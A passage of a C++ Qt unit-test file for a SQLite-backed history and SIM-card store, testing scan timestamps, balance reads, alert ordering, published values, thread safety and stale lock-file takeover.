        // parameters, so this check is what keeps a caller's text out of the SQL.
        QCOMPARE(s.get("dev1")->note, QString("caisse 2"));

        s.set_number("dev1", "0661234567", std::nullopt, "ussd");
        r = *s.get("dev1");
        QCOMPARE(r.phone_number, QString("0661234567"));
        QCOMPARE(r.card_type, QString(""));
        QCOMPARE(r.number_source, QString("ussd"));
        s.set_number("dev1", "0661234567", QString("sama"), "manual");
        QCOMPARE(s.get("dev1")->card_type, QString("sama"));
    }

    // A scan's "seen now": a card is written only when it is new, when a known operator replaces its own,
    // or when its last_seen is a minute old (or ahead of the clock); a scan that changes nothing commits
    // nothing. The cards dev1..dev4 were seen at 10:00:00 (dev4 at `dev4_seen`).
    void sim_scan_seen_data() {
        QTest::addColumn<QString>("dev4_seen");
        QTest::addColumn<QString>("at");
        QTest::addColumn<SimSeen>("scan");
        QTest::addColumn<quint32>("commits");
        QTest::addColumn<QStringList>("rows");  // "id|operator|last_seen" of every card after the scan
        const QString seen = QStringLiteral("2024-05-01 10:00:00");
        // These are the cards exactly as stored at the start, so a scan with this list has nothing
        // new to tell except the time.
        const SimSeen four = {
            {"dev1", "Djezzy"}, {"dev2", "Mobilis"}, {"dev3", "Ooredoo"}, {"dev4", "Mobilis"}};
        const QStringList untouched = {"dev1|Djezzy|10:00:00", "dev2|Mobilis|10:00:00",
                                       "dev3|Ooredoo|10:00:00", "dev4|Mobilis|10:00:00"};
        // 59 seconds after the stamp the cards still count as just seen, and no commit happens;
        // the next row is one second later and renews them.
        QTest::newRow("same cards within the minute") << seen << "10:00:59" << four << 0u << untouched;
        // Four rows are renewed in one commit, which shows that the cards of a scan are written
        // together.
        QTest::newRow("same cards a minute later")
            << seen << "10:01:00" << four << 1u
            << QStringList{"dev1|Djezzy|10:01:00", "dev2|Mobilis|10:01:00", "dev3|Ooredoo|10:01:00",
                           "dev4|Mobilis|10:01:00"};
        // An empty operator means that the network is not known at the moment, so it is no change
        // and causes no write.
        QTest::newRow("unknown network keeps the operator")
            << seen << "10:00:07" << SimSeen{{"dev1", ""}, {"dev2", ""}} << 0u << untouched;
        QTest::newRow("new card") << seen << "10:00:07" << SimSeen{{"dev1", "Djezzy"}, {"dev5", ""}} << 1u
                                  << untouched + QStringList{"dev5||10:00:07"};
        // dev2 appears with the operator it already has and keeps its old stamp, although the two
        // other cards are written in the same commit. A replaced operator brings a fresh last_seen
        // with it.
        QTest::newRow("operator replaced")
            << seen << "10:00:07" << SimSeen{{"dev1", "Mobilis"}, {"dev2", "Mobilis"}, {"dev4", "Djezzy"}}
            << 1u
            << QStringList{"dev1|Mobilis|10:00:07", "dev2|Mobilis|10:00:00", "dev3|Ooredoo|10:00:00",
                           "dev4|Djezzy|10:00:07"};
        // Two entries for the same new id must end as one row, and the known operator must win
        // over the empty one, whichever comes first; the next row tests the other order on a known
        // card.
        QTest::newRow("one new id twice") << seen << "10:00:07" << SimSeen{{"dev9", "Mobilis"}, {"dev9", ""}}
                                          << 1u << untouched + QStringList{"dev9|Mobilis|10:00:07"};
        QTest::newRow("one id twice, operator last")
            << seen << "10:00:07" << SimSeen{{"dev1", ""}, {"dev1", "Ooredoo"}} << 1u
            << QStringList{"dev1|Ooredoo|10:00:07", "dev2|Mobilis|10:00:00", "dev3|Ooredoo|10:00:00",
                           "dev4|Mobilis|10:00:00"};
        // The clock was set back since the stamp was written. Left alone, the card would look
        // freshly seen until the clock had caught up, here for half an hour, so the stamp is
        // brought back to the present.
        QTest::newRow("stamp ahead of the clock")
            << QStringLiteral("2024-05-01 10:30:00") << "10:00:07" << four << 1u
            << QStringList{"dev1|Djezzy|10:00:00", "dev2|Mobilis|10:00:00", "dev3|Ooredoo|10:00:00",
                           "dev4|Mobilis|10:00:07"};
        // A null QString in this column makes the test store NULL as last_seen. A card never
        // stamped counts as due.
        QTest::newRow("no stamp") << QString() << "10:00:07" << four << 1u
                                  << QStringList{"dev1|Djezzy|10:00:00", "dev2|Mobilis|10:00:00",
                                                 "dev3|Ooredoo|10:00:00", "dev4|Mobilis|10:00:07"};
        QTest::newRow("no modem") << seen << "10:00:07" << SimSeen{} << 0u << untouched;
        // More than one statement takes: one commit per statement that has something to write.
        SimSeen many;
        QStringList many_rows = untouched;
        for (int i = 5; i < 705; ++i) {
            // Padding to three digits gives dev005 to dev704, so that the 700 ids sort as text in
            // the same order as by number.
            const QString id = QStringLiteral("dev%1").arg(i, 3, 10, QChar(u'0'));
            many.append({id, QString()});
            many_rows.append(id + QStringLiteral("||10:00:07"));
        }
        // 700 cards do not fit into one statement; the three commits expected are one for each
        // statement that wrote something.
        QTest::newRow("700 new cards") << seen << "10:00:07" << many << 3u << many_rows;
        // The same known card 300 times over, ahead of the new ones, must not cost a commit of its
        // own: the expected number remains three.
        QTest::newRow("700 new cards behind 300 known")
            << seen << "10:00:07" << SimSeen(300, {"dev1", "Djezzy"}) + many << 3u << many_rows;
    }

    void sim_scan_seen() {
        QFETCH(QString, dev4_seen);
        QFETCH(QString, at);
        QFETCH(SimSeen, scan);
        QFETCH(quint32, commits);
        QFETCH(QStringList, rows);
        const QString path = new_db();
        HistoryStore history(path);
        SimStore sims(history);
        {
            FixedClock clock("2024-05-01 10:00:00");
            for (const char* id : {"dev1", "dev2", "dev3", "dev4"})
                sims.ensure(id);
            sims.update("dev1", {{"operator", "Djezzy"}});
            // The note and the balance are there to be checked at the end: a scan may touch the
            // operator and last_seen but nothing else of the row.
            sims.update("dev2", {{"operator", "Mobilis"}, {"note", "caisse 2"}, {"balance_da", 700}});
            sims.update("dev3", {{"operator", "Ooredoo"}});
            // last_seen is set by hand, after ensure has stamped it, to give this card a stamp
            // from the future or none.
            sims.update("dev4", {{"operator", "Mobilis"},
                                 {"last_seen", dev4_seen.isNull() ? Value() : Value(dev4_seen)}});
        }
        const QByteArray stamp = "2024-05-01 " + at.toLatin1();
        FixedClock clock(stamp.constData());
        // Read after the preparation and right before the scan, so that only the scan's own
        // commits are in the difference.
        const quint32 start = commits_of(path);
        sims.ensure_all(scan);
        QCOMPARE(commits_of(path) - start, commits);

        QStringList got;
        for (const Row& r : all_sims(history)) {
            // The first 11 characters of a stamp are the date and a blank, so mid(11) leaves the
            // time alone; a missing stamp would show as an empty text.
            got << QStringList{*r.text(QStringLiteral("device_id")), *r.text(QStringLiteral("operator")),
                               r.text(QStringLiteral("last_seen")).value_or(QString()).mid(11)}
                       .join(u'|');
        }
        // The rows of the table are written for reading, with new cards at the end. As text,
        // dev005 comes before dev1, so the expected list is put into the order of the query before
        // the two are compared.
        std::stable_sort(rows.begin(), rows.end(), [](const QString& a, const QString& b) {
            return a.section(u'|', 0, 0) < b.section(u'|', 0, 0);  // as listed: by device id
        });
        QCOMPARE(got, rows);
        // The rest of a row is never touched.
        const SimRow dev2 = *sims.get("dev2");
        QCOMPARE(dev2.note, QString("caisse 2"));
        QCOMPARE(dev2.balance_da, std::optional<qint64>(700));
    }

    void sim_balance_reads() {
        HistoryStore h(new_db());
        SimStore s(h);
        s.ensure("dev1", "Djezzy");
        s.update("dev1", {{"pin_problem", "wrong"}});
        // The result is the number of failures in a row, which the second call raises to 2.
        QCOMPARE(s.record_failed_read("dev1", "illisible"), 1);
        QCOMPARE(s.record_failed_read("dev1", QString(600, 'x')), 2);
        {
            FixedClock clock("2024-05-01 10:00:00");
            // A good read clears the count of failures and the PIN problem, and sets the expected
            // balance to the balance read, so that later adjustments start from a known figure.
            s.record_balance("dev1", 1200, "ussd", QString(600, 'y'));
        }
        SimRow r = *s.get("dev1");
        QCOMPARE(r.balance_failures, 0);
        QCOMPARE(*r.balance_da, 1200);
        QCOMPARE(*r.expected_da, 1200);
        QCOMPARE(*r.balance_at, QString("2024-05-01 10:00:00"));
        QCOMPARE(*r.balance_attempt_at, QString("2024-05-01 10:00:00"));
        QCOMPARE(r.balance_source, QString("ussd"));
        QCOMPARE(r.pin_problem, QString(""));
        // Counting begins again at 1 after the good read.
        QCOMPARE(s.record_failed_read("dev1", "x"), 1);
        r = *s.get("dev1");
        QCOMPARE(*r.balance_da, 1200);  // the last good read stays
        QCOMPARE(*r.expected_da, 1200);

        // Four attempts, newest first: the failure just recorded, the good read, the failure with
        // the long text and the first one. Details are cut at 500 characters for good and failed
        // reads alike.
        const Rows reads = s.balance_reads("dev1");
        QCOMPARE(reads.size(), 4);
        QCOMPARE(*reads[0].integer("ok"), 0);
        QCOMPARE(*reads[1].integer("ok"), 1);
        QCOMPARE(*reads[1].integer("balance_da"), 1200);
        QCOMPARE(reads[1].text("detail")->size(), 500);
        QCOMPARE(reads[2].text("detail")->size(), 500);
        QVERIFY(reads[0].is_null("balance_da"));
        QCOMPARE(*reads[0].text("source"), QString(""));

        // There is no card of this id, so there is no count to raise and the result is 0, yet the
        // attempt itself is logged.
        QCOMPARE(s.record_failed_read("ghost", "x"), 0);
        QCOMPARE(s.balance_reads("ghost").size(), 1);
        for (int i = 0; i < 25; ++i)
            s.record_failed_read("dev2", QString::number(i));
        // Without a limit the newest 20 come back: of the details 0 to 24 the first is 24.
        const Rows last = s.balance_reads("dev2");
        QCOMPARE(last.size(), 20);
        QCOMPARE(*last[0].text("detail"), QString("24"));
        QCOMPARE(s.balance_reads("dev2", 3).size(), 3);

        s.ensure("dev3");
        // The expected balance is unknown until a first read, and an adjustment must leave it
        // unknown: starting from zero would invent a balance of -500.
        s.adjust_expected("dev3", -500);
        QVERIFY(!s.get("dev3")->expected_da);
        s.record_balance("dev3", 300, "sms");
        s.adjust_expected("dev3", -500);
        // 300 less 500: the expected balance may go below zero and is not cut off there.
        QCOMPARE(*s.get("dev3")->expected_da, -200);
    }

    void sim_alerts() {
        HistoryStore h(new_db());
        SimStore s(h);
        QVERIFY(s.raise_alert("dev1", "balance_unreadable", "first"));
        // While an alert of this kind is open for this card, another is not created; the result
        // says so, and the text of the first one stays.
        QVERIFY(!s.raise_alert("dev1", "balance_unreadable", "second"));
        QCOMPARE(s.open_alerts("dev1").size(), 1);
        QCOMPARE(s.open_alerts("dev1")[0].detail, QString("first"));
        QCOMPARE(s.open_alerts("dev1")[0].severity, QString("critical"));
        // Closing touches only that kind of that card.
        QVERIFY(s.raise_alert("dev1", "low_balance", "100|300"));
        QVERIFY(s.raise_alert("dev2", "balance_unreadable"));
        // Three alerts are open here. This one shares its kind with dev2's and its card with the
        // low balance, and both of those must remain.
        s.close_alerts("dev1", "balance_unreadable");
        QCOMPARE(s.open_alerts().size(), 2);
        QCOMPARE(s.open_alerts("dev1")[0].kind, QString("low_balance"));
        QCOMPARE(s.open_alerts("dev2")[0].kind, QString("balance_unreadable"));
        s.close_alerts("dev1", "low_balance");
        s.close_alerts("dev2", "balance_unreadable");
        QVERIFY(s.open_alerts().isEmpty());
        // Once closed, the same kind can be raised again for the same card, as a new alert.
        QVERIFY(s.raise_alert("dev1", "balance_unreadable", QString(600, 'd')));
        QCOMPARE(s.open_alerts()[0].detail.size(), 600);  // stored whole
        // A kind the program does not know counts as a warning, so it is listed after the critical
        // one, at position 1.
        QVERIFY(s.raise_alert("dev1", "odd_kind"));
        QCOMPARE(s.open_alerts("dev1")[1].severity, QString("warning"));

        HistoryStore h2(new_db());
        SimStore t(h2);
        // ids 1..9: criticals 3 and 7, warning 9 open; the others closed.
        const char* kinds[] = {
            "low_balance", "balance_surplus", "pin_problem", "low_balance", "balance_surplus",
            "x",           "balance_deficit", "y",           "low_balance"};
        // Each alert goes to a card of its own, d0 to d8, so that repeated kinds do not block each
        // other. In a new file the ids then run from 1 to 9, one above the number in the card's
        // name.
        for (int i = 0; i < 9; ++i)
            QVERIFY(t.raise_alert(QString("d%1").arg(i), kinds[i]));
        for (int id : {1, 2, 4, 5, 6, 8})
            t.acknowledge(id);
        QList<qint64> order;
        for (const AlertRow& a : t.open_alerts(QString("")))
            order << a.id;
        // Critical alerts come first and within each severity the newest leads: 7 and 3, then the
        // warning 9, though 9 is the newest of all. An empty card id means all cards.
        QCOMPARE(order, QList<qint64>({7, 3, 9}));
        QCOMPARE(t.open_alerts(QString("d2")).size(), 1);
        // Acknowledging twice keeps the first closing time; an unknown id changes nothing.
        const QString closed = *h2._query("SELECT acknowledged_at FROM alerts WHERE id=1").first().text(0);
        {
            FixedClock clock("2030-01-01 00:00:00");
            // The clock is years ahead, so a closing time written a second time could not go
            // unnoticed.
            t.acknowledge(1);
            t.acknowledge(999);
        }
        QCOMPARE(*h2._query("SELECT acknowledged_at FROM alerts WHERE id=1").first().text(0), closed);
        QCOMPARE(alert_severity("balance_deficit"), kCritical);
        QCOMPARE(alert_severity("low_balance"), kWarning);
    }

    // What the interface reads without the lock follows every kind of write, committed or rolled back.
    void published_values_follow_every_commit() {
        HistoryStore h(new_db());
        SimStore s(h);
        const auto review = [](const QString& why) {
            return parlune::vantro::Outcome{parlune::vantro::Status::Review, why};
        };
        // The version is kept to show later that it has moved; its starting value is not assumed
        // to be anything in particular.
        const quint64 first = h.published().version;
        QCOMPARE(h.published().reviews, 0);

        const qint64 a = h.start_session("m1", QString("Djezzy"), "*1#", {.kind = "transfer"});
        const qint64 b = h.start_session("m1", QString("Djezzy"), "*1#", {.kind = "transfer"});
        const qint64 c = h.start_session("m1", QString("Djezzy"), "*222#", {.kind = "balance"});
        h.set_outcome(a, review("x"));
        h.set_outcome(b, review("x"));
        h.set_outcome(c, review("x"));  // a balance consultation is never counted
        // Two of the three rows under review count, which must agree with count_outcome, the same
        // question asked of the database.
        QCOMPARE(h.published().reviews, 2);
        QCOMPARE(h.published().reviews, h.count_outcome("review"));
        QVERIFY(h.published().version > first);

        // Another module's own statement, and a transaction: published at its end, not before.
        h._exec("UPDATE sessions SET outcome='success' WHERE id=?", {a});
        QCOMPARE(h.published().reviews, 1);
        h.transaction([&] {
            h._exec("UPDATE sessions SET outcome='review' WHERE id=?", {a});
            // The row has been changed, but the transaction is still running: a reader must not
            // see a value that may yet be rolled back.
            QCOMPARE(h.published().reviews, 1);
        });
        QCOMPARE(h.published().reviews, 2);
        QVERIFY_THROWS_EXCEPTION(std::runtime_error, h.transaction([&] {
            h._exec("UPDATE sessions SET outcome='success' WHERE id=?", {a});
            throw std::runtime_error("undone");
        }));
        // The undone change has to leave no trace in the published values, neither during the
        // transaction nor after it.
        QCOMPARE(h.published().reviews, 2);

        // Cards and alerts.
        s.ensure_all({{"m1", "Djezzy"}, {"m2", ""}});
        QCOMPARE(h.published().sims.size(), 2);
        s.record_balance("m1", 1500, "ussd");
        // The published copy of a card must equal what the store reads from the table, field by
        // field, right after the write.
        QCOMPARE(h.published().sim("m1"), s.get("m1"));
        QCOMPARE(h.published().sim("m1")->balance_da, 1500);
        QVERIFY(!h.published().sim("m3"));
        QVERIFY(s.raise_alert("m1", "low_balance", "w"));
        QVERIFY(s.raise_alert("m2", "pin_problem", "c"));
        QCOMPARE(h.published().alerts, s.open_alerts());
        // The critical alert leads although it was raised second: the published list keeps the
        // order of open_alerts.
        QCOMPARE(h.published().alerts.first().kind, QString("pin_problem"));
        QCOMPARE(h.published().alerts_of("m1"), s.open_alerts("m1"));
        s.close_alerts("m2", "pin_problem");
        QCOMPARE(h.published().alerts, s.open_alerts());
        s.acknowledge(h.published().alerts.first().id);
        // The last open alert was acknowledged by its id alone, and that path publishes as well.
        QVERIFY(h.published().alerts.isEmpty());

        h.clear();
        QCOMPARE(h.published().reviews, 0);
    }

    // A dialogue's own writes (its start, steps and end) cannot change how many rows await a review: no
    // recount after their commits, which reads every review row's index entry. Any write that may change it
    // is still counted, whoever makes it.
    void review_count_read_again_only_when_it_may_change() {
        HistoryStore h(new_db());
        SimStore s(h);
        const qint64 a = h.start_session("m1", QString("Djezzy"), "*1#", {.kind = "transfer"});
        h.set_outcome(a, {parlune::vantro::Status::Review, "x"});
        QCOMPARE(h.published().reviews, 1);
        // Taken after the outcome was set, so that it covers only the writes that follow.
        quint64 version = h.published().version;
        const qint64 b = h.start_session("m1", QString("Djezzy"), "*2#", {.kind = "transfer"});
        h.add_step(b, 0, "*2#", "1. Oui", "ussd", 1.0);
        h.end_session(b, "closed");
        // This statement changes the sessions table but neither outcome nor kind, the two columns
        // the count depends on, so it must not cause a recount either.
        h._exec("UPDATE sessions SET status='closed' WHERE id=?", {a});
        QCOMPARE(h.published().version, version);
        QCOMPARE(h.published().reviews, 1);

        // Runs a statement and expects the version to rise and the count to match both the given
        // number and the database. It then keeps the new version, so each call is measured against
        // the one before.
        const auto changes = [&](const QString& sql, const parlune::storage::Params& params, int reviews) {
            h._exec(sql, params);
            QVERIFY2(h.published().version > version, qPrintable(sql));
            QCOMPARE(h.published().reviews, reviews);
            QCOMPARE(h.published().reviews, h.count_outcome("review"));
            version = h.published().version;
        };
        // The count moves as follows: 2 with b under review, 1 when b becomes a balance, 2 with
        // the inserted row, 3 with the copy of a, and 2 again once a is deleted.
        changes("UPDATE sessions SET outcome='review' WHERE id=?", {b}, 2);
        // Written in small letters on purpose: whether a statement may change the count must not
        // depend on the case of its keywords.
        changes("update sessions set kind='balance' where id=?", {b}, 1);  // a balance read is never counted
        changes(
            "INSERT INTO sessions (modem_id, operator, initial_code, started_at, status, kind, outcome) "
            "VALUES ('m2', 'Mobilis', '*3#', '2026-01-01 10:00:00', 'closed', 'transfer', 'review')",
            {}, 2);
        changes(
            "INSERT INTO sessions (modem_id, operator, initial_code, started_at, status, kind, outcome, "
            "outcome_reason) SELECT modem_id, operator, initial_code, started_at, status, kind, outcome, "
            "outcome_reason FROM sessions WHERE id=?",
            {a}, 3);
        changes("DELETE FROM sessions WHERE id=?", {a}, 2);
        // Leading blanks and REPLACE instead of INSERT must be recognised as well. The new row has
        // no outcome, so the count stays at 2 while the version still rises: it tells that the
        // count was read again, not that it differs.
        changes(
            "  replace INTO sessions (modem_id, operator, initial_code, started_at, status, kind) "
            "VALUES ('m1', 'Djezzy', '*1#', '2026-01-01 10:00:00', 'closed', 'transfer')",
            {}, 2);
    }

    void published_values_of_a_reopened_file() {
        const QString path = new_db();
        {
            HistoryStore h(path);
            SimStore s(h);
            const qint64 a = h.start_session("m1", QString("Djezzy"), "*1#", {.kind = "transfer"});
            h.set_outcome(a, {parlune::vantro::Status::Review, "x"});
            s.ensure("m1");
            s.raise_alert("m1", "low_balance");
        }
        HistoryStore h(path);
        // The count is there as soon as the file is open, before any write of this run. The block
        // above has ended, so its store is closed and the lock is free.
        QCOMPARE(h.published().reviews, 1);
        SimStore s(h);
        // Cards and alerts are published from the stored rows too; they are checked after a
        // SimStore has been set up on the history.
        QCOMPARE(h.published().sims.size(), 1);
        QCOMPARE(h.published().alerts.size(), 1);
    }

    // A reader of the published values never waits while another thread holds the store.
    void published_values_read_while_the_store_is_held() {
        HistoryStore h(new_db());
        // Two meetings fix the order without sleeping: at the first the other thread is known to
        // be inside the store's lock, and it cannot leave before the second.
        Barrier held(2), done(2);
        std::thread writer([&] {
            h.locked([&] {
                held.arrive_and_wait();
                done.arrive_and_wait();
            });
        });
        held.arrive_and_wait();
        QElapsedTimer t;
        t.start();
        const Published p = h.published();
        // If published() needed the lock, the call would never return, since the other thread
        // gives it up only after the meeting further down.
        QVERIFY(t.elapsed() < 1000);
        done.arrive_and_wait();
        writer.join();
        QCOMPARE(p.reviews, 0);
    }

    // The test hook counts the calls of one thread only, with their statements.
    void watched_thread_calls_are_counted() {
        HistoryStore h(new_db());
        // From here on the store counts the calls made by this thread.
        h.watch_thread(std::this_thread::get_id());
        h.count_outcome("review");
        h.published();
        std::thread other([&] { h.count_outcome("review"); });
        other.join();
        // One call out of three counts: published() does not go through the store's lock or its
        // statements, and the other count_outcome ran on a thread that is not watched.
        QCOMPARE(h.watched_calls(), 1);
        QVERIFY2(h.watched_statements().value(0).contains("COUNT(*)"),
                 qPrintable(h.watched_statements().join('|')));
        // A default thread id stands for no thread, so it ends the watching, and the count starts
        // again from zero.
        h.watch_thread({});
        h.count_outcome("review");
        QCOMPARE(h.watched_calls(), 0);
    }

    void seconds_since_cases_data() {
        QTest::addColumn<QString>("ts");
        // A separate column, because the table holds a plain QString while the function tells an
        // absent stamp from an empty one. Both give no result.
        QTest::addColumn<bool>("null_ts");
        QTest::addColumn<QString>("now");
        QTest::addColumn<bool>("has");
        QTest::addColumn<double>("want");
        QTest::newRow("null") << "" << true << "2024-05-01 10:01:30" << false << 0.0;
        QTest::newRow("empty") << "" << false << "2024-05-01 10:01:30" << false << 0.0;
        QTest::newRow("T") << "2024-05-01T10:00:00" << false << "2024-05-01 10:01:30" << false << 0.0;
        QTest::newRow("fraction") << "2024-05-01 10:00:00.5" << false << "2024-05-01 10:01:30" << false
                                  << 0.0;
        QTest::newRow("trailing") << "2024-05-01 10:00:00 " << false << "2024-05-01 10:01:30" << false << 0.0;
        QTest::newRow("garbage") << "hier" << false << "2024-05-01 10:01:30" << false << 0.0;
        QTest::newRow("later") << "2024-05-01 10:00:00" << false << "2024-05-01 10:01:30" << true << 90.0;
        // A stamp later than `now` gives a negative number and is not cut to zero, so callers can
        // notice a clock that was set back.
        QTest::newRow("earlier") << "2024-05-01 10:00:00" << false << "2024-05-01 09:59:00" << true << -60.0;
        // 2024 is a leap year: one hour on 28 February, the whole of the 29th and one hour on 1
        // March make 26 hours, or 93600 seconds.
        QTest::newRow("days") << "2024-02-28 23:00:00" << false << "2024-03-01 01:00:00" << true << 93600.0;
    }

    void seconds_since_cases() {
        QFETCH(QString, ts);
        QFETCH(bool, null_ts);
        QFETCH(QString, now);
        QFETCH(bool, has);
        QFETCH(double, want);
        const std::optional<QString> t = null_ts ? std::nullopt : std::optional<QString>(ts);
        const auto got = seconds_since(t, at(now.toLatin1().constData()));
        QCOMPARE(got.has_value(), has);
        if (has)
            QCOMPARE(*got, want);
        // Without `now`: the installed clock.
        FixedClock clock(now.toLatin1().constData());
        // The same cases once more through the default argument, which has to take its time from
        // the installed clock and not from the system.
        QCOMPARE(seconds_since(t).has_value(), has);
        if (has)
            QCOMPARE(*seconds_since(t), want);
    }

    void seconds_since_keeps_fraction() {
        const QDateTime now = at("2024-05-01 10:00:01").addMSecs(250);
        // The stamp has whole seconds but the clock does not: 1 second and 250 ms must not be cut
        // to 1.
        QCOMPARE(*seconds_since(QString("2024-05-01 10:00:00"), now), 1.25);
    }

    // ---- Threads and running copies ----

    void threads_insert_at_once() {
        HistoryStore h(new_db());
        SimStore sims(h);
        constexpr int kThreads = 4;
        constexpr int kEach = 20;
        // One list per thread, made before the threads start, so that each thread writes only to
        // its own and needs no lock.
        std::vector<QList<qint64>> ids(kThreads);
        std::atomic<int> failures{0};
        std::atomic<int> alerts_created{0};
        std::vector<std::thread> threads;
        for (int t = 0; t < kThreads; ++t) {
            threads.emplace_back([&, t] {
                // An exception that leaves a thread's function ends the whole program, so it is
                // counted here and reported after the join.
                try {
                    for (int i = 0; i < kEach; ++i) {
                        const qint64 id = h.start_session(QString("m%1").arg(t), QString(), "*1#");
                        h.add_step(id, 0, "*1#", QString::number(t), "ussd", 0.1);
                        ids[t] << id;
                        // All threads try to raise the same alert, 80 times in total. Looking for
                        // an open one and inserting have to be one step, or two threads could both
                        // create it.
                        if (sims.raise_alert("dev", "low_balance"))
                            ++alerts_created;
                        h.list_sessions(std::nullopt, 5);
                    }
                } catch (...) {
                    ++failures;
                }
            });
        }
        for (auto& th : threads)
            th.join();
        QCOMPARE(failures.load(), 0);
        QSet<qint64> all;
        for (const auto& l : ids)
            for (qint64 id : l)
                all.insert(id);
        // A set drops duplicates, so 80 members mean that no two calls were given the same id.
        QCOMPARE(all.size(), kThreads * kEach);
        QCOMPARE(*h._query("SELECT COUNT(*) FROM sessions").first().integer(0), kThreads * kEach);
        QCOMPARE(*h._query("SELECT COUNT(*) FROM steps").first().integer(0), kThreads * kEach);
        // Each step sits on the dialogue its own thread created.
        QCOMPARE(*h._query("SELECT COUNT(*) FROM steps t JOIN sessions s ON s.id = t.session_id "
                           "WHERE s.modem_id <> 'm' || t.received")
                      .first()
                      .integer(0),
                 0);
        // Exactly one call was told that it created the alert, and exactly one is in the table:
        // the answer and the data agree.
        QCOMPARE(alerts_created.load(), 1);
        QCOMPARE(sims.open_alerts().size(), 1);
    }

    void second_copy_is_refused() {
        const QString path = new_db();
        qint64 id;
        {
            HistoryStore first(path);
            id = first.start_session("m", QString(), "*1#");
            try {
                HistoryStore second(path);
                QFAIL("a second copy opened the same folder");
            } catch (const AlreadyRunningError& e) {
                QVERIFY2(e.message().contains("Une autre copie du programme"), qPrintable(e.message()));
            }
            // The live dialogue was not repaired by the refused copy.
            QCOMPARE(first.get_session(id)->status, QString("open"));
        }
        // The first store is closed by now, so this opening succeeds and does the repair that the
        // refused copy must not have done.
        HistoryStore next(path);
        QCOMPARE(next.get_session(id)->status, QString("interrupted"));
    }

    void stale_lock_is_taken_over() {
        const QString path = new_db();
        // A lock file left by a process that no longer exists.
        QFile lock(path + ".lock");
        QVERIFY(lock.open(QIODevice::WriteOnly));
        // The lines follow the layout of QLockFile: the process id, the program's name and the
        // machine, here left empty.
        lock.write("2147480000\ntest_storage\n\n");
        lock.close();
        HistoryStore s(path);
        QVERIFY(s.is_open());
    }

    void lock_naming_no_live_process_is_taken_over_data() {
        // "%1" stands for a process that has ended; "%2" for this very process, "%3" for its name and "%4"
        // for this machine (what QLockFile writes): the left-over of a run that crashed with the process id
        // the system has now given to us.
        QTest::addColumn<QByteArray>("content");
        // An empty file names no process at all, as after a crash between creating the file and
        // filling it.
        QTest::newRow("empty") << QByteArray();
        QTest::newRow("blank lines") << QByteArray("\n\n\n");
        QTest::newRow("garbled") << QByteArray("\xff\xfe\x00\x13zz\n\x80");
        QTest::newRow("zeros") << QByteArray(64, '\0');
        QTest::newRow("not a number") << QByteArray("pid\ntest_storage\n");
        QTest::newRow("negative") << QByteArray("-5\n");
        // The number does not fit into an integer type, so reading it fails; it must count as no
        // process and not wrap round to the id of some other one.
        QTest::newRow("beyond 64 bits") << QByteArray("99999999999999999999999\n");
        QTest::newRow("dead, full form") << QByteArray("%1\ntest_storage\nsomehost\n");
        // The same dead process in several spellings: without a line end, with Windows line ends
        // and with blanks around the number, so that reading the id does not depend on the exact
        // layout.
        QTest::newRow("dead, number only") << QByteArray("%1");
        QTest::newRow("dead, line") << QByteArray("%1\n");
        QTest::newRow("dead, CRLF") << QByteArray("%1\r\nparlune\r\n");
        QTest::newRow("dead, blanks") << QByteArray("  %1  \n");
        // The id is that of a living process, this one, so a check for life alone would refuse. No
        // store of this process holds the lock, though, so the file can only be left over.
        QTest::newRow("own id, number only") << QByteArray("%2");
        QTest::newRow("own id, full form") << QByteArray("%2\n%3\n%4\n");
        QTest::newRow("own id, CRLF") << QByteArray("%2\r\n%3\r\n%4\r\n");
    }

    void lock_naming_no_live_process_is_taken_over() {
        QFETCH(QByteArray, content);
        if (content.contains("%1")) {
            // A child is started and left to end, which gives an id that was real and is no longer
            // in use, instead of a number that merely looks unused.
            QProcess gone;
            gone.start(QStringLiteral(PARLUNE_CHILD_TOOL), {QStringLiteral("exit"), QStringLiteral("0")});
            QVERIFY(gone.waitForStarted());
            // The id has to be read while the child is known to QProcess: after it has finished,
            // processId() gives 0.
            const qint64 pid = gone.processId();
            QVERIFY(gone.waitForFinished());
            content.replace("%1", QByteArray::number(pid));
        }
        content.replace("%2", QByteArray::number(QCoreApplication::applicationPid()));
        content.replace("%3", QFileInfo(QCoreApplication::applicationFilePath()).fileName().toUtf8());
        content.replace("%4", QSysInfo::machineHostName().toUtf8());
        const QString path = new_db();
        qint64 id;
        {
            HistoryStore first(path);
            // The dialogue is left open so that the reopening has something to repair, which shows
            // that it went through the whole opening and did not merely get the lock.
            id = first.start_session("m", QString(), "*1#");
        }
        QFile lock(path + ".lock");
        QVERIFY(lock.open(QIODevice::WriteOnly));
        lock.write(content);
        lock.close();
        // The store has to outlive the try block, hence the pointer; QFAIL in the handler leaves
        // the slot, so it is set in the lines below.
        std::unique_ptr<HistoryStore> opened;
        try {
            opened = std::make_unique<HistoryStore>(path);
        } catch (const AlreadyRunningError& e) {
            QFAIL(qPrintable(e.message()));
        }
        HistoryStore& s = *opened;
        QVERIFY(s.is_open());
        QCOMPARE(s.get_session(id)->status, QString("interrupted"));
        // The lock is ours now: a second copy is refused.
        QVERIFY_THROWS_EXCEPTION(AlreadyRunningError, HistoryStore{path});
    }

    // Copies started at the same moment over a lock file left by a crash (a double click while the first
    // start is slow): whatever the lock file holds, exactly one copy takes the folder each time.
    void one_holder_among_openers_at_once_data() {
        QTest::addColumn<QByteArray>("content");  // "%1" stands for a process that has ended
        QTest::newRow("dead, full form") << QByteArray("%1\ntest_storage\n\n");
        QTest::newRow("dead, number only") << QByteArray("%1");
        QTest::newRow("garbled") << QByteArray("\xff\xfe\x00zz");
    }

    void one_holder_among_openers_at_once() {
        QFETCH(QByteArray, content);
        QProcess gone;
        gone.start(QStringLiteral(PARLUNE_CHILD_TOOL), {QStringLiteral("exit"), QStringLiteral("0")});
        QVERIFY(gone.waitForStarted());
        // The id is taken before the wait, as QProcess forgets it once the child has ended.
        content.replace("%1", QByteArray::number(gone.processId()));
        QVERIFY(gone.waitForFinished());
        // In memory where the system has such a folder: the rounds cost no disk flushes.
        QTemporaryDir shm(QStringLiteral("/dev/shm/parlune-XXXXXX"));
        // Where no such folder exists, the temporary directory is not valid and an ordinary folder
        // from new_db() takes its place.
        const QString path =
            (shm.isValid() ? shm.path() : QFileInfo(new_db()).absolutePath()) + "/history.db";
        constexpr int kOpeners = 32;
#if defined(Q_OS_WIN)
        constexpr int kRounds = 10;  // under Wine a round costs some 25 ms
#elif defined(__SANITIZE_ADDRESS__) || defined(__SANITIZE_THREAD__)
        constexpr int kRounds = 40;  // the fixed code's run, not the hunt for the race
#else
        // The race is a matter of chance, so many rounds are needed to make it show; slower builds
        // run fewer.
        constexpr int kRounds = 200;
